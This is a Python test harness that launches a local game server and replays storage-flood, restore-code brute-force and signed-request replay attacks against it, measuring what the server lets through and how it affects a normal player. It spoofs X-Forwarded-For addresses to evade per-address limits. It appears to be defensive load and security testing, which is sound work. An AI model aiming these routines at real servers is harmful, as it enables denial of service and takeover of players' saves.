#!/usr/bin/env python3
"""Replays the storage, restore-guessing and replay attacks against a game server it starts itself.

usage: run_attacks.py --dll PATH/BlockQuorvel.Server.dll [--seconds 10] [--only storage,restore,replay]

Each phase starts the server on a fresh data folder (a real process, loopback only, behind a
pretend local proxy so one machine can speak for many addresses), attacks it, and prints what the
server let through, how the data folder grew, the server's CPU time per restore guess, and what a
normal player saw meanwhile.
"""
import argparse, hashlib, hmac, http.client, json, multiprocessing, os, random, shutil, socket, statistics, subprocess, sys, tempfile, threading, time

KEY = "attack-script-key-" + os.urandom(8).hex()


def sign(payload, ts):
    return hmac.new(KEY.encode(), f"{payload}|{ts}".encode(), hashlib.sha256).hexdigest()


def now_ms():
    return int(time.time() * 1000)


def submit_body(pid, secret, points, name="Attacker"):
    ts = now_ms()
    return {"id": pid, "secret": secret, "name": name, "points": points, "frame": "none", "ts": ts, "sig": sign(f"{pid}|{points}", ts)}


def save_body(pid, secret, data):
    ts = now_ms()
    digest = hashlib.sha256(data.encode()).hexdigest()
    return {"id": pid, "secret": secret, "data": data, "ts": ts, "sig": sign(f"{pid}|{digest}", ts)}


def token():
    return os.urandom(16).hex()


class Server:
    def __init__(self, dll, data, extra=()):
        self.dll, self.data, self.extra = dll, data, list(extra)
        self.port = free_port()
        self.proc = None

    def start(self):
        env = dict(os.environ, BLOCKQUORVEL_APP_KEY=KEY, ASPNETCORE_ENVIRONMENT="Production")
        args = ["dotnet", self.dll, "--urls", f"http://127.0.0.1:{self.port}", "--data", self.data,
                "--BlockQuorvel:BehindLocalProxy", "true"] + self.extra
        self.log = open(os.path.join(os.path.dirname(self.data), f"server-{self.port}.log"), "w")
        self.proc = subprocess.Popen(args, env=env, stdout=self.log, stderr=subprocess.STDOUT)
        for _ in range(300):
            try:
                request(self.port, "GET", "/api/leaderboard?limit=1")
                return self
            except OSError:
                if self.proc.poll() is not None:
                    raise SystemExit(f"server ended with {self.proc.returncode}")
                time.sleep(0.05)
        raise SystemExit("server did not start")

    def stop(self):
        self.proc.terminate()
        self.proc.wait(30)
        self.log.close()

    def cpu_seconds(self):
        with open(f"/proc/{self.proc.pid}/stat") as f:
            fields = f.read().rsplit(")", 1)[1].split()
        return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def free_port():
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


_local = threading.local()


def request(port, method, path, body=None, address=None):
    conn = getattr(_local, "conns", {}).get(port)
    if conn is None:
        conn = http.client.HTTPConnection("127.0.0.1", port, timeout=60)
        _local.conns = getattr(_local, "conns", {})
        _local.conns[port] = conn
    headers = {"Content-Type": "application/json"}
    if address:
        headers["X-Forwarded-For"] = address
    try:
        conn.request(method, path, json.dumps(body) if body is not None else None, headers)
        response = conn.getresponse()
        text = response.read()
        return response.status, text
    except (http.client.HTTPException, OSError):
        conn.close()
        _local.conns.pop(port, None)
        raise


def folder_bytes(folder):
    return sum(os.path.getsize(os.path.join(root, f)) for root, _, files in os.walk(folder) for f in files)


def _attack_process(seconds, threads, work, args, seed, results):
    stop = time.time() + seconds
    counts, lock = {}, threading.Lock()

    def loop(n):
        rnd = random.Random(seed * 1000 + n)
        while time.time() < stop:
            try:
                status = work(rnd, *args)
            except OSError:
                status = "error"
            with lock:
                counts[status] = counts.get(status, 0) + 1

    pool = [threading.Thread(target=loop, args=(n,)) for n in range(threads)]
    for t in pool:
        t.start()
    for t in pool:
        t.join()
    results.put(counts)


def run_for(seconds, work, args, processes=6, threads=6):
    """Runs `work` from several processes (the client must not be the bottleneck) while a normal player plays from one of its own."""
    results, latencies = multiprocessing.Queue(), multiprocessing.Queue()
    player = multiprocessing.Process(target=_normal_player_process, args=(args[0], seconds, latencies))
    pool = [multiprocessing.Process(target=_attack_process, args=(seconds, threads, work, args, seed, results)) for seed in range(processes)]
    player.start()
    for p in pool:
        p.start()
    counts = {}
    for _ in pool:
        for key, value in results.get().items():
            counts[key] = counts.get(key, 0) + value
    measured = latencies.get()
    for p in pool + [player]:
        p.join()
    return counts, measured


def _normal_player_process(port, seconds, out):
    latencies = []
    normal_player(port, seconds, latencies)
    out.put(latencies)


def normal_player(port, seconds, latencies):
    pid, secret = token(), token()
    request(port, "POST", "/api/leaderboard/submit", submit_body(pid, secret, 1, "Normal"), "192.0.2.200")
    stop, points = time.time() + seconds, 1
    while time.time() < stop:
        points += 1
        for method, path, body in (("POST", "/api/leaderboard/submit", submit_body(pid, secret, points, "Normal")), ("GET", f"/api/leaderboard?limit=100&id={pid}", None)):
            started = time.perf_counter()
            request(port, method, path, body, "192.0.2.200")
            latencies.append((time.perf_counter() - started) * 1000)
        time.sleep(0.05)


def flood_storage(rnd, port, addresses, snapshot):
    pid, secret = token(), token()
    address = rnd.choice(addresses)
    if rnd.random() < 0.5:
        return request(port, "POST", "/api/leaderboard/submit", submit_body(pid, secret, rnd.randint(0, 10**6)), address)[0]
    return request(port, "POST", "/api/save", save_body(pid, secret, snapshot), address)[0]


ALPHABET = "23456789ABCDEFGHJKLMNPQRSTUVWXYZ"


def guess_code(rnd, port):
    code = "".join(rnd.choice(ALPHABET) for _ in range(8))
    return request(port, "POST", "/api/save/restore", {"code": code, "data": ""}, f"10.1.{rnd.randrange(2)}.{rnd.randrange(150)}")[0]


def describe(latencies):
    if not latencies:
        return "no requests"
    latencies = sorted(latencies)
    return f"median {statistics.median(latencies):.1f} ms, p99 {latencies[int(len(latencies) * 0.99) - 1]:.1f} ms over {len(latencies)} requests"


def storage_attack(dll, root, seconds):
    print("== storage: new players submitting and backing up ~1 MiB each, from one address, then from 300")
    data = os.path.join(root, "storage")
    server = Server(dll, data).start()
    snapshot = "QVSAVE1\ns\tqv.pad\t" + os.urandom(520_000).hex()[: (1 << 20) - 20] + "\n"
    try:
        before = folder_bytes(data)
        idle = []
        normal_player(server.port, 3, idle)
        print(f"  idle server: normal player {describe(idle)}")
        for label, addresses in (("one address", ["198.51.100.1"]), ("300 addresses", [f"10.{i // 250}.{i % 250}.1" for i in range(300)])):
            start = time.time()
            cpu_before = server.cpu_seconds()
            counts, latencies = run_for(seconds, flood_storage, (server.port, addresses, snapshot), processes=4, threads=6)
            elapsed = time.time() - start
            grown = folder_bytes(data) - before
            status, text = request(server.port, "GET", "/api/leaderboard?limit=1")
            total = json.loads(text)["total"]
            cpu = server.cpu_seconds() - cpu_before
            print(f"  {label}: answers {dict(sorted(counts.items(), key=str))} in {elapsed:.1f} s; data folder grew {grown / 2**20:.1f} MiB in all "
                  f"({grown / 2**20 / elapsed:.1f} MiB/s); leaderboard now {total} players; server CPU {cpu:.1f} s; normal player {describe(latencies)}")
    finally:
        server.stop()


def restore_attack(dll, root, seconds):
    print("== restore: well-formed code guesses from 300 addresses")
    alphabet = "23456789ABCDEFGHJKLMNPQRSTUVWXYZ"
    for label, extra in (("limits lifted (work per guess)", ["--BlockQuorvel:RestoreAttemptsPerMinute", "1000000000", "--BlockQuorvel:RestoreAttemptsPerMinuteTotal", "1000000000"]),
                         ("default limits", [])):
        data = os.path.join(root, "restore-" + str(len(extra)))
        server = Server(dll, data, extra).start()
        try:
            # A few real backups, so lookups run against a table that has rows.
            for _ in range(5):
                request(server.port, "POST", "/api/save", save_body(token(), token(), "QVSAVE1\n"), "192.0.2.9")
            cpu_before = server.cpu_seconds()
            start = time.time()
            counts, latencies = run_for(seconds, guess_code, (server.port,))
            elapsed = time.time() - start
            cpu = server.cpu_seconds() - cpu_before
            guesses = sum(v for k, v in counts.items() if k != "error")
            print(f"  {label}: {guesses / elapsed:.0f} guesses/s answered {dict(sorted(counts.items(), key=str))}; "
                  f"server CPU {cpu:.1f} s = {cpu * 1000 / max(guesses, 1):.3f} ms per guess (HTTP included); normal player {describe(latencies)}")
        finally:
            server.stop()


def replay_attack(dll, root, _seconds):
    print("== replay: a submission captured before a restart, replayed after it; a second server on the same folder")
    data = os.path.join(root, "replay")
    server = Server(dll, data).start()
    pid, secret = token(), token()
    captured = submit_body(pid, secret, 10, "Victim")
    first = request(server.port, "POST", "/api/leaderboard/submit", captured)[0]
    later = request(server.port, "POST", "/api/leaderboard/submit", submit_body(pid, secret, 500, "Victim"))[0]
    second = subprocess.Popen(["dotnet", dll, "--urls", f"http://127.0.0.1:{free_port()}", "--data", data], env=dict(os.environ, BLOCKQUORVEL_APP_KEY=KEY, ASPNETCORE_ENVIRONMENT="Production"),
                              stdout=subprocess.PIPE, stderr=subprocess.STDOUT, text=True)
    try:
        output, _ = second.communicate(timeout=15)
        print(f"  second server on the folder: exit {second.returncode}: {output.strip().splitlines()[-1] if output.strip() else ''}")
    except subprocess.TimeoutExpired:
        second.kill()
        second.communicate()
        print("  second server on the folder: started and kept running beside the first")
    server.stop()
    server.start()
    try:
        replayed, text = request(server.port, "POST", "/api/leaderboard/submit", captured)
        points = json.loads(request(server.port, "GET", f"/api/leaderboard?limit=1&id={pid}")[1])["me"]["points"]
        print(f"  original {first}, newer {later}; after the restart the replay got {replayed} {text.decode()[:60]}; points now {points}")
    finally:
        server.stop()


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--dll", required=True)
    parser.add_argument("--seconds", type=float, default=10)
    parser.add_argument("--only", default="storage,restore,replay")
    args = parser.parse_args()
    root = tempfile.mkdtemp(prefix="bq-attacks-")
    try:
        phases = {"storage": storage_attack, "restore": restore_attack, "replay": replay_attack}
        for name in args.only.split(","):
            phases[name](os.path.abspath(args.dll), root, args.seconds)
    finally:
        shutil.rmtree(root, ignore_errors=True)


if __name__ == "__main__":
    main()
